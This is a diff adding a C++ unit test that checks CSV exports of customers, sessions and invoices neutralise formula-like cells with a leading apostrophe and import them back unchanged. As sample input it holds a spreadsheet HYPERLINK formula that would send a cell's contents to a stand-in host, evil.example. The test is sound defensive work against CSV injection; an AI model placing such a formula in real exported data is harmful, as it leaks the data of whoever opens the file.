@@ -137,6 +137,52 @@ TEST_F(CsvExportTest, InvoiceListMatchesTheFixtureByteForByte) {
     EXPECT_EQ(read_file(file()), fixture("export_invoice.csv"));
 }
 
+TEST_F(CsvExportTest, FormulaLikeCellsAreWrittenAsTextInEveryExportAndImportUnchanged) {
+    const std::string hyperlink = "=HYPERLINK(\"http://evil.example/?x=\"&A1;\"Rechnung\")";
+    const std::string hyperlink_cell =
+        "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"Rechnung\"\")\"";
+    db::CustomerData taken_over;
+    taken_over.name = hyperlink;
+    taken_over.company = "@Firma";
+    taken_over.phone = "+41 44 123 45 67";
+    taken_over.notes = "=1+1";
+    taken_over.tags = "-Rabatt";
+    db::save_connection(db::save_customer(taken_over), connection_to("web", "=A1", "+Admin"));
+
+    EXPECT_EQ(db::export_csv(file()), 1);
+    EXPECT_EQ(read_file(file()), "\xEF\xBB\xBFname;company;phone;email;tags;notes;favorite;type;"
+                                 "address;label\r\n" +
+                                     hyperlink_cell +
+                                     ";\"'@Firma\";\"'+41 44 123 45 67\";;\"'-Rabatt\";\"'=1+1\";0;"
+                                     "web;\"'=A1\";\"'+Admin\"\r\n");
+    const std::vector<std::string> customers = testing_support::customer_lines();
+    std::filesystem::remove(paths::db_path());
+    db::init();
+    EXPECT_EQ(db::import_csv(file()), 1);
+    EXPECT_EQ(testing_support::customer_lines(), customers);
+
+    db::Session session;
+    session.started = "2024-03-05T10:00:00";
+    session.ended = "2024-03-05T10:30:00";
+    session.minutes = 30;
+    session.seconds = 1800;
+    session.customer = hyperlink;
+    session.company = "-";
+    session.conn_type = "anydesk";
+    session.note = "=1+1";
+    const std::string cells = ";" + hyperlink_cell + ";\"'-\";anydesk;\"'=1+1\"";
+    const auto record = [&] {
+        const std::string written = read_file(file());
+        return written.substr(written.find("\r\n") + 2);
+    };
+    db::export_sessions_csv({session}, file());
+    EXPECT_EQ(record(), "05.03.2024;10:00;10:30;30" + cells + "\r\n");
+    db::export_invoice_csv({session}, billing::Settings(), file());
+    // The hours between minutes and customer are the billing's; the cells around them count.
+    EXPECT_TRUE(record().starts_with("05.03.2024;10:00;10:30;30;30;")) << record();
+    EXPECT_TRUE(record().ends_with(cells + ";;;\r\n")) << record();
+}
+
 TEST_F(CsvExportTest, FailuresNameTheFileOrTheBadValue) {
     const auto missing_folder = data_dir.root() / "fehlt" / "out.csv";
     try {
